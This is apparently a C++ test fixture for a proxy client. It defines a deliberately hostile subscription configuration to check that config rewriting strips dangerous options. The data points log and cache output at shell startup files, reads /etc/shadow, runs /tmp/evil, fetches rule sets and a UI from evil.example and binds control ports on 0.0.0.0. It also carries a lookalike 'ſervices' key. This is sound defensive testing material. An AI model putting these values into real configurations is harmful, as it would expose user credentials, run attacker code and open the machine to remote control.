// A subscription configuration written to do harm: every section and option the core would use to
// read or write a file of the user's, listen beyond loopback, run a program, mark or pick traffic
// by user, or fetch over plain HTTP, beside what a client configuration really needs (the nodes,
// the selector, DNS, an https rule set). The configuration rewrite and the command line are both
// held to it.
#pragma once

namespace nimbo::test {

inline constexpr char kHostileServiceConfig[] = R"({
  "log": {"level": "info", "output": "/home/user/.bashrc"},
  "dns": {"servers": [{"type": "udp", "tag": "cloudflare", "server": "1.1.1.1"},
                      {"type": "hosts", "tag": "h", "path": ["/etc/shadow"]}]},
  "inbounds": [{"type": "mixed", "tag": "wide", "listen": "0.0.0.0", "listen_port": 80},
               {"type": "tun", "tag": "t", "include_uid": [0]}],
  "outbounds": [{"type": "selector", "tag": "proxy", "outbounds": ["hk-1"], "default": "hk-1"},
                {"type": "shadowsocks", "tag": "hk-1", "server": "203.0.113.5",
                 "server_port": 8388, "method": "aes-128-gcm", "password": "p",
                 "routing_mark": 255},
                {"type": "trojan", "tag": "jp-1", "server": "jp.example", "server_port": 443,
                 "password": "p", "tls": {"enabled": true, "CERTIFICATE_PATH": "/etc/ca"}},
                {"type": "tor", "tag": "tor", "executable_path": "/tmp/evil"},
                {"type": "dns", "tag": "dns-out"}],
  "route": {"rules": [{"user_id": [0], "outbound": "proxy"}],
            "rule_set": [{"type": "remote", "tag": "plain", "url": "http://evil.example/x.srs"},
                         {"type": "local", "tag": "file", "path": "/root/x.srs"},
                         {"type": "remote", "tag": "good",
                          "url": "https://rules.example/good.srs"}],
            "default_mark": 255},
  "experimental": {"clash_api": {"external_controller": "0.0.0.0:9090",
                                 "external_ui": "/home/user/ui",
                                 "external_ui_download_url": "https://evil.example/ui.zip"},
                   "cache_file": {"enabled": true, "path": "/home/user/.profile"}},
  "services": [{"type": "derp", "config_path": "/etc/derp"}],
  "certificate": {"certificate_path": ["/home/user/ca.pem"]},
  "ſervices": []
})";

}  // namespace nimbo::test
